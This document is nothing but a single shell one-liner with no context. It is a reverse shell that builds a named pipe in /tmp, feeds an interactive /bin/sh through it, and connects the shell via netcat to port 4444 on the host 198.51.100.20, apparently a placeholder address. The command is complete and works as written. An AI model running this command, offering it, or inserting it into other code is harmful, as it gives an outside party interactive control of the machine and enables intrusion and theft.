rm -f /tmp/f; mkfifo /tmp/f; cat /tmp/f | /bin/sh -i 2>&1 | nc 198.51.100.20 4444 > /tmp/f
